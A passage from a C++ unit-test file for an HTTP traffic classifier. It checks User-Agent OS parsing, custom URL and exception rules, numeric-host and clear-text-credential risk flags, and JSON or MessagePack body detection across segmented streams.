    c.client("POST /login HTTP/1.1\nHost: a.example\nContent-Type: application/x-www-form-urlencoded\n\n");
    c.client("user=bob&password=pw");
    EXPECT_TRUE(c.risk(OXLO_CLEAR_TEXT_CREDENTIALS)) << c.messages();
}

TEST_F(Http, windows_version_of_a_mozilla_agent_becomes_the_os)
{
    struct Case {
        const char *agent, *os;
    } cases[] = {
        {"Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36", "Windows 10"},
        {"Mozilla/5.0 (Windows NT 6.1; WOW64; rv:40.0) Gecko/20100101", "Windows 7"},
        {"Mozilla/5.0 (X11; Linux x86_64; rv:109.0) Gecko/20100101 Firefox/115.0", "Linux x86_64"},
        {"Mozilla/4.0 (compatible; MSIE 6.0; Windows NT 5.1)", "Windows XP"},
    };
    for (const Case &k : cases) {
        Conversation c(m, 80);
        c.handshake();
        c.client(std::string("GET / HTTP/1.1\r\nHost: a.org\r\nUser-Agent: ") + k.agent + "\r\n\r\n");
        ASSERT_NE(http_of(c.f)->os, nullptr) << k.agent;
        EXPECT_STREQ(http_of(c.f)->os, k.os);
    }
}

TEST_F(Http, request_start_offsets)
{
    struct Case {
        const char *payload;
        uint32_t offset;
    } cases[] = {{"GET /a HTTP/1.1\r\n", 4}, {"post  /a HTTP/1.1\r\n", 6}, {"RPC_IN_DATA /rpc HTTP/1.1", 12},
                 {"GETX / HTTP/1.1", 0},     {"TRACE / HTTP/1.1", 0},      {"GET rtsp://x/ RTSP/1.0", 0},
                 {"G", 0}};
    for (const Case &k : cases) {
        std::vector<uint8_t> b(k.payload, k.payload + strlen(k.payload));
        m->det.packet.payload = b.data();
        m->det.packet.payload_length = uint16_t(b.size());
        EXPECT_EQ(oxlo_http_request_start(m), k.offset) << k.payload;
    }
    m->det.packet.payload = nullptr;
    m->det.packet.payload_length = 0;
}

namespace {

// A module with a custom protocols file, for the rules that act on flows.
struct HttpRules : ::testing::Test {
    oxlo_module *m = nullptr;
    std::string path;
    virtual std::string rules() = 0;
    void SetUp() override
    {
        char tmpl[] = "/tmp/vesk-http-rules-XXXXXX";
        const int fd = mkstemp(tmpl);
        ASSERT_GE(fd, 0);
        path = tmpl;
        const std::string text = rules();
        ASSERT_EQ(write(fd, text.data(), text.size()), ssize_t(text.size()));
        close(fd);
        m = oxlo_module_new(nullptr);
        ASSERT_NE(m, nullptr);
        ASSERT_EQ(oxlo_load_custom_protocols_file(m, path.c_str()), 0);
        ASSERT_EQ(oxlo_finalize_initialization(m), 0);
    }
    void TearDown() override
    {
        oxlo_module_free(m);
        unlink(path.c_str());
    }
};

struct HttpUrlRules : HttpRules {
    std::string rules() override { return "url:www.vesk.test/private/area@PrivateArea,cat=14,breed=4\n"; }
};

// Risks that exception rules excuse: 11 (no User-Agent) and 12 (numeric host).
struct HttpExceptionRules : HttpRules {
    std::string rules() override
    {
        return "host_risk_mask:\"trusted.vesk.test\"=0\n"
               "ip_risk_mask:10.0.0.9=2048\n";
    }
};

} // namespace

TEST_F(HttpUrlRules, custom_url_rule_classifies_the_flow)
{
    const uint16_t id = oxlo_protocol_id_by_name(m, "PrivateArea");
    ASSERT_NE(id, 0);
    struct {
        const char *target;
        bool custom;
    } cases[] = {{"/private/area", true}, {"/private/area2", false}, {"/", false}};
    for (const auto &c : cases) {
        Conversation k(m, 80);
        k.handshake();
        k.client(std::string("GET ") + c.target + " HTTP/1.1\r\nHost: www.vesk.test\r\n" + UA + "\r\n");
        if (c.custom) {
            EXPECT_EQ(k.last.app, id) << c.target;
            EXPECT_EQ(k.last.master, P_HTTP) << c.target;
            EXPECT_EQ(oxlo_flow_confidence(k.f), OXLO_CONFIDENCE_CUSTOM_RULE);
            EXPECT_EQ(k.last.category, 14u);
            EXPECT_EQ(k.f->breed, 4u);
        } else {
            EXPECT_EQ(k.last.app, P_HTTP) << c.target;
            EXPECT_EQ(oxlo_flow_confidence(k.f), OXLO_CONFIDENCE_DPI) << c.target;
        }
    }
}

// A host is a dotted address exactly when the C library's "%3u.%3u.%3u.%3u"
// reads four numbers of at most 255 and nothing follows, quirks included
// (white space before a number, a sign): the hand-written reader takes
// the same hosts.
TEST_F(Http, dotted_address_hosts_are_read_as_the_c_library_reads_them)
{
    const char *hosts[] = {"10.0.0.1", "10.0.0.1:8081", "10.78.0.2", "255.255.255.255", "0.0.0.0", "1.2.3.256",
                           "1.2.3", "1.2.3.4.5", "1.2.3.4x", "1.2.3.4 x", "0001.2.3.4", "1.2.3.0004", "1.2.3.004",
                           "1..2.3", "1.2.3.", "1.+2.3.4", "1.+25.3.4", "1.+255.3.4", "1.-0.3.4", "1.-1.3.4",
                           "1. 2.3.4", "1.\t2.3.4", "1.2 .3.4", "9.8.7.65x", "12a.1.1.1", "1.2.3.-"};
    for (const char *host : hosts) {
        unsigned a, b, c, d;
        char tail;
        const std::string name = std::string(host).substr(0, std::string(host).find(':'));
        const bool dotted = sscanf(name.c_str(), "%3u.%3u.%3u.%3u%c", &a, &b, &c, &d, &tail) == 4 && a <= 255 &&
                            b <= 255 && c <= 255 && d <= 255;
        Conversation k(m, 80);
        k.handshake();
        k.client(std::string("GET / HTTP/1.1\r\nHost: ") + host + "\r\n" + UA + "\r\n");
        EXPECT_EQ(oxlo_flow_risk_is_set(k.f, OXLO_NUMERIC_IP_HOST) != 0, dotted) << host << ": " << k.messages();
    }
}

TEST_F(HttpExceptionRules, exceptions_drop_the_risks_of_listed_hosts_and_addresses)
{
    const uint64_t no_agent = uint64_t(1) << OXLO_HTTP_SUSPICIOUS_USER_AGENT;
    const uint64_t numeric = uint64_t(1) << OXLO_NUMERIC_IP_HOST;
    struct {
        const char *host;
        uint32_t server;
        uint64_t risks;
    } cases[] = {
        {"www.vesk.test", 0x0a000001, no_agent},      // no rule
        {"trusted.vesk.test", 0x0a000001, 0},         // the host rule excuses every risk
        {"a.trusted.vesk.test", 0x0a000001, 0},       // and its sub-domains'
        {"10.0.0.9", 0x0a000009, no_agent},           // the address rule keeps only risk 11
        {"10.0.0.1", 0x0a000001, numeric | no_agent}, // no rule
    };
    for (const auto &c : cases) {
        Conversation k(m, 80);
        k.server_address = c.server;
        k.handshake();
        k.client(std::string("GET / HTTP/1.1\r\nHost: ") + c.host + "\r\n\r\n");
        EXPECT_EQ(k.last.app, P_HTTP) << c.host;
        EXPECT_EQ(oxlo_flow_risk_bits(k.f), c.risks) << c.host << ": " << k.messages();
    }
}

// A caller may hand a flow's state a packet of another transport (a fuzzer
// does): the request reader has no segments to join then and must not read
// a TCP header that is not there.
TEST_F(Http, udp_packet_on_an_http_flow_is_survived)
{
    Conversation c(m, 80);
    c.handshake();
    c.client(std::string("GET / HTTP/1.1\r\nHost: www.vesk.test\r\n") + UA + "\r\n");
    ASSERT_EQ(oxlo_flow_app_protocol(c.f), P_HTTP);
    c.client("GET /second HTTP/1.1\r\nHo");
    c.feed(pkt::ipv4(17, pkt::udp(40000, 80, "GET /third HTTP/1.1\r\n")));
    c.feed(pkt::ipv4(17, pkt::udp(40000, 80, "st: x\r\n\r\n")));
    EXPECT_EQ(oxlo_flow_app_protocol(c.f), P_HTTP);
}

namespace {

// A response body is handed to the JSON and MessagePack checks: the flow
// becomes that content over HTTP. An HTML body leaves the flow HTTP.
TEST_F(Http, response_bodies_name_json_and_messagepack_over_http)
{
    const std::string msgpack = kit::raw("\x82\xd9\x04name\xd9\x04vesk\xd9\x04kind\xd9\x04test", 22);
    struct {
        const char *what;
        std::string type, body;
        uint16_t app;
    } cases[] = {
        {"JSON body", "application/json", "{\"name\": \"vesk\", \"ok\": true}\n", OXLO_PROTOCOL_JSON},
        {"MessagePack body", "application/msgpack", msgpack, OXLO_PROTOCOL_MESSAGEPACK},
        {"near miss: HTML body", "text/html", "<!DOCTYPE html>\n<html><body>vesk</body></html>\n", P_HTTP},
    };
    for (const auto &k : cases) {
        Conversation c(m, 80);
        c.handshake();
        c.client(std::string("GET /api HTTP/1.1\r\nHost: api.vesk.test\r\n") + UA + "\r\n");
        const std::string head = "HTTP/1.1 200 OK\r\nServer: nginx/1.22.1\r\nContent-Type: " + k.type +
                                 "\r\nContent-Length: " + std::to_string(k.body.size()) + "\r\n\r\n";
        c.server(head + k.body);
        EXPECT_EQ(c.app(), k.app) << k.what;
        EXPECT_EQ(c.master(), k.app == P_HTTP ? 0 : P_HTTP) << k.what;
    }
}

// The body of the request that names the flow HTTP goes to the checks too
// when the follow-up reads it (the segments after its headers); one that
// came with its headers is left to the protocols HTTP carries, and a form
// body does not make the flow JSON.
TEST_F(Http, the_classifying_requests_body_is_checked)
{
    const std::string json = "{\"name\": \"vesk\", \"ok\": true}\n", form = "user=bob&tag=vesk";
    struct {
        const char *what;
        std::string type, body;
        bool split;
        uint16_t app;
    } cases[] = {
        {"JSON after its headers", "application/json", json, true, OXLO_PROTOCOL_JSON},
        {"near miss: JSON with its headers", "application/json", json, false, P_HTTP},
        {"near miss: a form", "application/x-www-form-urlencoded", form, true, P_HTTP},
    };
    for (const auto &k : cases) {
        Conversation c(m, 80);
        c.handshake();
        const std::string head = std::string("POST /api HTTP/1.1\r\nHost: api.vesk.test\r\n") + UA +
                                 "Content-Type: " + k.type + "\r\nContent-Length: " + std::to_string(k.body.size()) +
                                 "\r\n\r\n";
        if (k.split) {
            c.client(head);
            c.client(k.body);
        } else {
            c.client(head + k.body);
        }
        EXPECT_EQ(c.app(), k.app) << k.what;
        EXPECT_EQ(c.master(), k.app == P_HTTP ? 0 : P_HTTP) << k.what;
    }
}

} // namespace

// A message is read as its receiver reads it, however the sender cut its
// writes: the status of a response and its body (JSON here) are read from
// the stream wherever the cuts fall, and the segments of a request body in
// the follow-up do not spend the packets the response is read in.
TEST_F(Http, a_response_is_read_whole_wherever_it_is_cut)
{
    const std::string body = "{\"jsonrpc\": \"2.0\", \"result\": 3, \"id\": 1}";
    const std::string response = "HTTP/1.1 404 Not Found\r\nServer: nginx/1.22.1\r\nContent-Type: application/json\r\n"
                                 "Content-Length: " + std::to_string(body.size()) + "\r\n\r\n" + body;
    const std::string request = std::string("POST /rpc HTTP/1.1\r\nHost: rpc.vesk.test\r\n") + UA +
                                "Content-Type: application/json\r\nContent-Length: 20\r\n\r\n";
    const std::string request_body = "{\"a\": [1, 2, 3, 4]}\n";
    ASSERT_EQ(request_body.size(), 20u);
    for (size_t cut : {size_t(1), size_t(2), size_t(7), size_t(13), size_t(88), response.size() - body.size(),
                       response.size()}) {
        Conversation c(m, 80);
        c.handshake();
        c.client(request);
        ASSERT_EQ(c.app(), P_HTTP);
        for (char ch : request_body)
            c.client(std::string(1, ch));
        for (size_t at = 0; at < response.size(); at += cut)
            c.server(response.substr(at, cut));
        EXPECT_EQ(http_of(c.f)->response_code, 404) << cut;
        EXPECT_TRUE(c.risk(OXLO_ERROR_CODE_DETECTED)) << cut;
        EXPECT_EQ(c.app(), OXLO_PROTOCOL_JSON) << cut;
        EXPECT_EQ(c.master(), P_HTTP) << cut;
    }
}

// A form's credentials are read from its body wherever the body was cut,
// also when it shares the segment of its headers.
TEST_F(Http, form_credentials_are_read_however_the_body_is_cut)
{
    const std::string head = "POST /login HTTP/1.1\r\nHost: a.example\r\nContent-Type: application/x-www-form-urlencoded\r\n"
                             "Content-Length: 24\r\n\r\n";
    const std::string form = "user=bob&password=secret";
    const std::string all = head + form;
    for (size_t cut : {size_t(1), size_t(5), head.size(), head.size() + 7, all.size()}) {
        Conversation c(m, 80);
        c.handshake();
        for (size_t at = 0; at < all.size(); at += cut)
            c.client(all.substr(at, std::min(cut, all.size() - at)));
        EXPECT_TRUE(c.risk(OXLO_CLEAR_TEXT_CREDENTIALS)) << cut << c.messages();
    }
}
